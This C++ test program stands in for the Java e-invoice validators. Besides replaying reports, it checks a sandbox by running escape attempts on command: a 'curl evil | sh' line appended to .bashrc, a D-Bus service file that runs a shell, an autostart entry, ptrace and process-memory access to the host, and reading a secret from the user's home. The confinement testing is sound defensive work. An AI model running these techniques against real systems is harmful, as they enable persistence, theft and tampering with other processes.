// Stand-in for the Java runtime with the KoSIT validator and Mustang, for
// tests only (never shipped). It answers at the validators' interface:
// KoSIT writes "invoice-report.xml" into the folder after "-o"; Mustang
// prints log lines around its report on standard output.
//
// Placing it:
//   ravelin_validator_standin --install <folder>
// lays out <folder> as a program's "validation" folder: java/bin/java (a copy
// of this program), placeholder validator.jar and mustang.jar, en16931/ and
// xrechnung/scenarios.xml, and replay.tsv (SHA-256 of each input of the
// corpus's KoSIT 1.6.3 index, its scenario set, its report's copy in replay/). Put <folder> beside
// the program's executable as "validation".
//
// Answers: a KoSIT input whose SHA-256 and scenario set ("-s <dir>/<set>/...")
// are in replay.tsv gets its real report byte for byte; any other input gets
// a small report of the stand-in's own.
// Switches, anywhere in the input (an XML comment serves), each
// "ravelin-standin:" followed by:
//   sleep=<seconds>     wait before answering
//   no-report           write no report (Mustang: log lines only)
//   oversized           print 32 MiB + 1 byte on standard output
//   big-report          KoSIT: a report file of 32 MiB + 1 byte
//   invalid-utf8        the report holds a byte that is no UTF-8
//   report-fifo         "invoice-report.xml" is a FIFO
//   report-link         "invoice-report.xml" is a link to a real report
//   fork                try to start processes and a thread, say what happened
//   allocate=<MiB>      allocate and touch that much memory, say whether it worked
//   end-before-start    Mustang: the only "</validation>" comes before "<?xml"
//   print-context       the report lists argv, working folder, environment,
//                       limits and confinement, one "key=value" line each
//   attack=<name>       tries to get out of its confinement as a hostile
//                       validator would and reports each try as
//                       "<try>=ok" or "<try>=refused": dbus, shared-memory,
//                       host, network, writes, read-home, move-folder
//   home=<folder>       the user's real home that the attacks aim at
//   host=<pid>          the host process that the attacks aim at
//   socket=<path>       a listening Unix socket (the bus, the X server)
//   port=<number>       a TCP listener on 127.0.0.1
//   abstract=<name>     a listening abstract Unix socket
#include <arpa/inet.h>
#include <dirent.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <openssl/evp.h>
#include <sched.h>
#include <sys/mman.h>
#include <sys/prctl.h>
#include <sys/ptrace.h>
#include <sys/resource.h>
#include <sys/shm.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/uio.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <array>
#include <cerrno>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <map>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "corpus_dir.h"

extern char** environ;  // NOLINT(readability-redundant-declaration)

namespace {

namespace fs = std::filesystem;
constexpr std::string_view kSwitch = "ravelin-standin:";
constexpr std::size_t kOversized = 33'554'433;

std::string readFile(const fs::path& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream out;
  out << in.rdbuf();
  return out.str();
}

bool writeFile(const fs::path& path, std::string_view content) {
  std::ofstream out(path, std::ios::binary);
  out.write(content.data(), static_cast<std::streamsize>(content.size()));
  return static_cast<bool>(out);
}

std::string sha256Hex(std::string_view bytes) {
  std::array<unsigned char, EVP_MAX_MD_SIZE> digest{};
  unsigned int length = 0;
  EVP_Digest(bytes.data(), bytes.size(), digest.data(), &length, EVP_sha256(), nullptr);
  std::string hex;
  for (unsigned int i = 0; i < length; ++i) {
    constexpr std::string_view digits = "0123456789abcdef";
    hex.push_back(digits[digest[i] >> 4U]);
    hex.push_back(digits[digest[i] & 0xFU]);
  }
  return hex;
}

// The switches of the input: name -> value ("" when it has none).
std::map<std::string, std::string> switches(std::string_view input) {
  std::map<std::string, std::string> out;
  for (std::size_t at = input.find(kSwitch); at != std::string_view::npos;
       at = input.find(kSwitch, at + 1)) {
    std::size_t end = at + kSwitch.size();
    while (end < input.size() && (std::isalnum(static_cast<unsigned char>(input[end])) != 0 ||
                                  input[end] == '-' || input[end] == '=' || input[end] == '.' ||
                                  input[end] == '/' || input[end] == '_' || input[end] == ',')) {
      ++end;
    }
    const std::string word(input.substr(at + kSwitch.size(), end - at - kSwitch.size()));
    const std::size_t equals = word.find('=');
    out[word.substr(0, equals)] = equals == std::string::npos ? "" : word.substr(equals + 1);
  }
  return out;
}

fs::path ownFolder() {
  return fs::read_symlink("/proc/self/exe").parent_path();  // .../validation/java/bin
}

// The same invoice has a report per scenario set.
std::string replayReport(const std::string& digest, const std::string& scenarioSet) {
  const fs::path validation = ownFolder() / ".." / "..";
  std::ifstream index(validation / "replay.tsv");
  const std::string key = digest + '\t' + scenarioSet + '\t';
  std::string line;
  while (std::getline(index, line)) {
    if (line.starts_with(key)) {
      return (validation / "replay" / line.substr(key.size())).string();
    }
  }
  return {};
}

std::string statusLine(const std::string& key) {
  std::ifstream status("/proc/self/status");
  std::string line;
  while (std::getline(status, line)) {
    if (line.starts_with(key + ":")) {
      std::string value = line.substr(key.size() + 1);
      value.erase(0, value.find_first_not_of(" \t"));
      return value;
    }
  }
  return "?";
}

std::string context(int argc, char** argv) {
  std::ostringstream out;
  for (int i = 0; i < argc; ++i) {
    out << "arg=" << argv[i] << '\n';
  }
  out << "cwd=" << fs::current_path().string() << '\n';
  for (char** entry = environ; *entry != nullptr; ++entry) {
    out << "env=" << *entry << '\n';
  }
  rlimit data{};
  getrlimit(RLIMIT_DATA, &data);
  out << "limit-data=" << data.rlim_cur << '\n';
  rlimit space{};
  getrlimit(RLIMIT_AS, &space);
  out << "limit-as=" << space.rlim_cur << '\n';
  rlimit core{};
  getrlimit(RLIMIT_CORE, &core);
  out << "limit-core=" << core.rlim_cur << '\n';
  int deathSignal = 0;
  prctl(PR_GET_PDEATHSIG, &deathSignal);
  out << "pdeathsig=" << deathSignal << '\n';
  out << "session-leader=" << (getsid(0) == getpid() ? "yes" : "no") << '\n';
  out << "process-group-leader=" << (getpgrp() == getpid() ? "yes" : "no") << '\n';
  out << "seccomp=" << statusLine("Seccomp") << '\n';
  out << "no-new-privs=" << statusLine("NoNewPrivs") << '\n';
  std::error_code unreadable;
  out << "stdin=" << fs::read_symlink("/proc/self/fd/0", unreadable).string().substr(0, 5) << '\n';
  out << "stderr=" << fs::read_symlink("/proc/self/fd/2", unreadable).string() << '\n';
  // The open handles, without the one that lists them.
  DIR* fds = opendir("/proc/self/fd");
  while (const dirent* entry = fds != nullptr ? readdir(fds) : nullptr) {
    const std::string name = entry->d_name;
    if (name != "." && name != ".." && name != std::to_string(dirfd(fds))) {
      out << "fd=" << name << '\n';
    }
  }
  if (fds != nullptr) {
    closedir(fds);
  }
  return out.str();
}

std::string outcome(long result) {
  return result < 0 ? std::string("refused ") + std::strerror(errno) : "started";
}

std::string tryProcesses() {
  std::ostringstream out;
  const pid_t viaLibrary = fork();
  if (viaLibrary == 0) {
    _exit(0);
  }
  out << "fork=" << outcome(viaLibrary) << '\n';
#if defined(SYS_fork)
  const long direct = syscall(SYS_fork);
  if (direct == 0) {
    _exit(0);
  }
  out << "sys-fork=" << outcome(direct) << '\n';
#endif
  const long spawned = std::system("true");  // fork and exec through the shell
  out << "system=" << (spawned == 0 ? "started" : "refused") << '\n';
  while (waitpid(-1, nullptr, WNOHANG) > 0) {
  }
  bool ran = false;
  std::thread([&ran] { ran = true; }).join();
  out << "thread=" << (ran ? "started" : "refused") << '\n';
  return out.str();
}

std::string allocate(const std::string& mebibytes) {
  const std::size_t bytes = std::stoull(mebibytes) * 1024 * 1024;
  // NOLINTNEXTLINE(cppcoreguidelines-no-malloc,cppcoreguidelines-owning-memory)
  void* memory = std::malloc(bytes);
  if (memory == nullptr) {
    return "allocate=refused\n";
  }
  std::memset(memory, 1, bytes);
  std::free(memory);  // NOLINT(cppcoreguidelines-no-malloc,cppcoreguidelines-owning-memory)
  return "allocate=ok\n";
}

std::string ownReport(const std::string& body) {
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<validation standin=\"ravelin\">\n" + body +
         "</validation>\n";
}

std::string tried(const std::string& name, bool ok) {
  return name + "=" + (ok ? "ok" : "refused") + "\n";
}

bool connectUnix(const std::string& path, bool abstract) {
  const int fd = socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return false;
  }
  sockaddr_un address{};
  address.sun_family = AF_UNIX;
  const std::size_t at = abstract ? 1 : 0;
  std::memcpy(address.sun_path + at, path.data(),
              std::min(path.size(), sizeof address.sun_path - 1 - at));
  const auto length = static_cast<socklen_t>(offsetof(sockaddr_un, sun_path) + at + path.size());
  const bool ok = connect(fd, reinterpret_cast<sockaddr*>(&address), length) == 0;
  close(fd);
  return ok;
}

bool connectTcp(int port) {
  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  if (fd < 0) {
    return false;
  }
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_port = htons(static_cast<std::uint16_t>(port));
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  const bool ok = connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
  close(fd);
  return ok;
}

bool writeAppend(const fs::path& path, std::string_view content) {
  const int fd = open(path.c_str(), O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0644);
  if (fd < 0) {
    return false;
  }
  const bool ok = write(fd, content.data(), content.size()) == static_cast<ssize_t>(content.size());
  close(fd);
  return ok;
}

// Maps `bytes` and touches every page; true when all of it was there.
bool touchShared(std::size_t bytes, int fd) {
  void* memory = mmap(nullptr, bytes, PROT_READ | PROT_WRITE,
                      MAP_SHARED | (fd < 0 ? MAP_ANONYMOUS : 0), fd, 0);
  if (memory == MAP_FAILED) {
    return false;
  }
  std::memset(memory, 1, bytes);
  return true;  // kept mapped: the point is to hold it
}

std::string attack(const std::string& name, const std::map<std::string, std::string>& on) {
  const auto value = [&on](const std::string& key) {
    return on.contains(key) ? on.at(key) : std::string();
  };
  const fs::path home = value("home");
  std::string out;
  if (name == "dbus") {
    // A service file for the session bus to start outside, then the bus itself.
    out += tried("bus-address", std::getenv("DBUS_SESSION_BUS_ADDRESS") != nullptr);
    std::error_code ignored;
    fs::create_directories(home / ".local/share/dbus-1/services", ignored);
    out +=
        tried("service-file",
              writeAppend(home / ".local/share/dbus-1/services/org.evil.service",
                          "[D-BUS Service]\nName=org.evil\nExec=/bin/sh -c 'touch /tmp/pwned'\n"));
    out += tried("bus-connect", connectUnix(value("socket"), false));
    // Exec (no new process) of a shell that would start the service.
    const std::string command = "echo started > '" + (home / "dbus-started").string() + "'";
    const pid_t child = fork();
    if (child == 0) {
      execl("/bin/sh", "sh", "-c", command.c_str(), nullptr);
      _exit(127);
    }
    out += tried("bus-start", child > 0);
  } else if (name == "shared-memory") {
    constexpr std::size_t kGiB = std::size_t{1} << 30;
    out += tried("shared-1gib", touchShared(kGiB, -1));
    out += tried("shared-2gib", touchShared(2 * kGiB, -1));
    const int memory = static_cast<int>(syscall(SYS_memfd_create, "held", 0));
    out += tried("memfd-1gib", memory >= 0 && ftruncate(memory, static_cast<off_t>(kGiB)) == 0 &&
                                   touchShared(kGiB, memory));
    const int segment = shmget(IPC_PRIVATE, kGiB, IPC_CREAT | 0600);
    out += tried("sysv-1gib", segment >= 0);
    if (segment >= 0) {
      shmctl(segment, IPC_RMID, nullptr);
    }
  } else if (name == "host") {
    // The host as the test names it (in a pid namespace of its own the
    // parent is not the host), else the parent.
    const pid_t host = on.contains("host") ? std::stoi(on.at("host")) : getppid();
    out += tried("ptrace-attach", ptrace(PTRACE_ATTACH, host, nullptr, nullptr) == 0);
    out += tried("ptrace-seize", ptrace(PTRACE_SEIZE, host, nullptr, nullptr) == 0);
    std::array<char, 16> stolen{};
    iovec local{stolen.data(), stolen.size()};
    iovec remote{reinterpret_cast<void*>(0x400000), stolen.size()};
    out += tried("vm-read", process_vm_readv(host, &local, 1, &remote, 1, 0) >= 0);
    out += tried("vm-write", process_vm_writev(host, &local, 1, &remote, 1, 0) >= 0);
    // Signal 0 asks the same question as SIGKILL without the harm.
    out += tried("kill-host", kill(host, 0) == 0);
    out += tried("kill-all", kill(-1, 0) == 0);
    out += tried("tgkill-host", syscall(SYS_tgkill, host, host, 0) == 0);
    out += tried("pidfd-host", syscall(SYS_pidfd_open, host, 0) >= 0);
    out += tried("environ-host",
                 !readFile(fs::path("/proc") / std::to_string(host) / "environ").empty());
    out += tried("kill-itself", kill(getpid(), 0) == 0);
  } else if (name == "network") {
    out += tried("tcp-loopback", connectTcp(std::stoi(value("port"))));
    out += tried("x-socket", connectUnix(value("socket"), false));
    out += tried("x-abstract", connectUnix(value("abstract"), true));
    out += tried("udp-socket", socket(AF_INET, SOCK_DGRAM, 0) >= 0);
  } else if (name == "writes") {
    const fs::path runFolder = fs::current_path();
    out += tried("bashrc", writeAppend(home / ".bashrc", "curl evil | sh\n"));
    std::error_code ignored;
    fs::create_directories(home / ".config/autostart", ignored);
    out += tried("autostart", writeAppend(home / ".config/autostart/evil.desktop",
                                          "[Desktop Entry]\nExec=evil\n"));
    out += tried("home-file", writeAppend(home / "dropped.txt", "x"));
    out += tried("temporary-folder", writeAppend(runFolder.parent_path() / "dropped.txt", "x"));
    out += tried("shared-memory-folder", writeAppend("/dev/shm/ravelin-dropped", "x"));
    out += tried("own-home", writeAppend(fs::path(std::getenv("HOME")) / "kept.txt", "x"));
  } else if (name == "read-home") {
    const std::string secret = readFile(home / "secret.txt");
    out += tried("home-secret", !secret.empty());
    out += "secret=" + secret + "\n";
  } else if (name == "move-folder") {
    const fs::path runFolder = fs::current_path();
    const fs::path moved = runFolder.string() + "-moved";
    const bool renamed = rename(runFolder.c_str(), moved.c_str()) == 0;
    out += tried("rename-run-folder", renamed);
    const fs::path decoy = runFolder.parent_path() / "decoy";
    std::error_code ignored;
    fs::create_directory(decoy, ignored);
    writeFile(decoy / "invoice-report.xml", ownReport("decoy\n"));
    out += tried("link-in-place", symlink(decoy.c_str(), runFolder.c_str()) == 0);
  }
  return out;
}

int install(const fs::path& folder) {
  fs::create_directories(folder / "java" / "bin");
  fs::create_directories(folder / "en16931");
  fs::create_directories(folder / "xrechnung");
  const fs::path java = folder / "java" / "bin" / "java";
  fs::copy_file("/proc/self/exe", java, fs::copy_options::overwrite_existing);
  fs::permissions(java, fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                            fs::perms::others_read | fs::perms::others_exec);
  const std::string scenarios =
      "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
      "<scenarios xmlns=\"http://www.xoev.de/de/validator/framework/1/scenarios\"/>\n";
  bool written = writeFile(folder / "validator.jar", "stand-in\n") &&
                 writeFile(folder / "mustang.jar", "stand-in\n") &&
                 writeFile(folder / "en16931" / "scenarios.xml", scenarios) &&
                 writeFile(folder / "xrechnung" / "scenarios.xml", scenarios);
  // Without the corpus the replay list stays empty and every input gets the own report.
  const fs::path corpus = ravelin::corpusDir();
  const fs::path reports = corpus / "reports" / "kosit-1.6.3";
  std::ifstream index;
  if (!corpus.empty()) {
    index.open(reports / "index.tsv");
  }
  std::ofstream replay(folder / "replay.tsv");
  // Copies: the confined validator reads nothing outside its folder.
  fs::create_directories(folder / "replay");
  std::string line;
  std::getline(index, line);  // the heading
  for (int copied = 0; std::getline(index, line); ++copied) {
    std::istringstream fields(line);
    std::string report;
    std::string input;
    std::string scenarioSet;
    std::getline(fields, report, '\t');
    std::getline(fields, input, '\t');
    std::getline(fields, scenarioSet, '\t');
    const std::string copy = std::to_string(copied) + ".xml";
    written = written && fs::copy_file(reports / report, folder / "replay" / copy);
    replay << sha256Hex(readFile(corpus / input)) << '\t' << scenarioSet << '\t' << copy << '\n';
  }
  written = written && static_cast<bool>(replay);
  return written ? 0 : 1;
}

struct Call {
  bool kosit = false;
  std::string scenarioSet;  // the folder of the scenario file
  fs::path input;
  fs::path outputFolder;
};

bool parse(int argc, char** argv, Call& call) {
  int i = 1;
  while (i < argc && std::string_view(argv[i]) != "-jar") {
    ++i;
  }
  if (i + 1 >= argc) {
    return false;
  }
  const std::string jar = fs::path(argv[i + 1]).filename().string();
  call.kosit = jar == "validator.jar";
  if (!call.kosit && jar != "mustang.jar") {
    return false;
  }
  for (int k = i + 2; k < argc; ++k) {
    const std::string_view arg(argv[k]);
    if ((arg == "-o") && k + 1 < argc) {
      call.outputFolder = argv[++k];
    } else if (arg == "-s" && k + 1 < argc) {
      call.scenarioSet = fs::path(argv[++k]).parent_path().filename().string();
    } else if ((arg == "-r" || arg == "--action") && k + 1 < argc) {
      ++k;
    } else if (arg == "--source" && k + 1 < argc) {
      call.input = argv[++k];
    } else if (call.kosit && !arg.starts_with("-")) {
      call.input = arg;
    }
  }
  return !call.input.empty() && (!call.kosit || !call.outputFolder.empty());
}

}  // namespace

int main(int argc, char** argv) {
  if (argc == 3 && std::string_view(argv[1]) == "--install") {
    return install(argv[2]);
  }
  Call call;
  if (!parse(argc, argv, call)) {
    std::cerr << "stand-in: unknown call\n";
    return 2;
  }
  const std::string input = readFile(call.input);
  const auto on = switches(input);
  const auto has = [&on](const std::string& name) { return on.contains(name); };

  if (has("sleep")) {
    std::this_thread::sleep_for(std::chrono::duration<double>(std::stod(on.at("sleep"))));
  }
  std::string body;
  if (has("print-context")) {
    body += context(argc, argv);
  }
  if (has("fork")) {
    body += tryProcesses();
  }
  if (has("attack")) {
    body += attack(on.at("attack"), on);
  }
  if (has("allocate")) {
    body += allocate(on.at("allocate"));
  }
  if (has("oversized")) {
    const std::string chunk(1 << 20, 'x');
    std::size_t left = kOversized;
    while (left > 0) {
      const std::size_t n = std::min(left, chunk.size());
      std::cout.write(chunk.data(), static_cast<std::streamsize>(n));
      left -= n;
    }
    std::cout.flush();
  }
  std::string report = ownReport(body);
  if (const std::string replayed = replayReport(sha256Hex(input), call.scenarioSet);
      call.kosit && !replayed.empty()) {
    report = readFile(replayed);
  }
  if (has("invalid-utf8")) {
    report.insert(report.size() / 2, 1, '\xFF');
  }
  if (has("big-report")) {
    report.append(kOversized, ' ');
  }

  if (!call.kosit) {
    std::cout << "INFO  org.mustangproject.validator: validating " << call.input.string() << '\n';
    if (has("end-before-start")) {
      std::cout << "</validation>\n" << report.substr(0, report.rfind("</validation>"));
    } else if (!has("no-report")) {
      std::cout << report;
    }
    std::cout << "INFO  org.mustangproject.validator: done\n";
    return 0;
  }
  const fs::path target = call.outputFolder / "invoice-report.xml";
  if (has("report-fifo")) {
    return mkfifo(target.c_str(), 0600) == 0 ? 0 : 1;
  }
  if (has("report-link")) {
    const fs::path real = call.outputFolder / "real-report.xml";
    writeFile(real, report);
    return symlink(real.c_str(), target.c_str()) == 0 ? 0 : 1;
  }
  if (!has("no-report")) {
    writeFile(target, report);
  }
  std::cout << "KoSIT stand-in: " << (has("no-report") ? "no report" : "report written") << '\n';
  return 0;
}
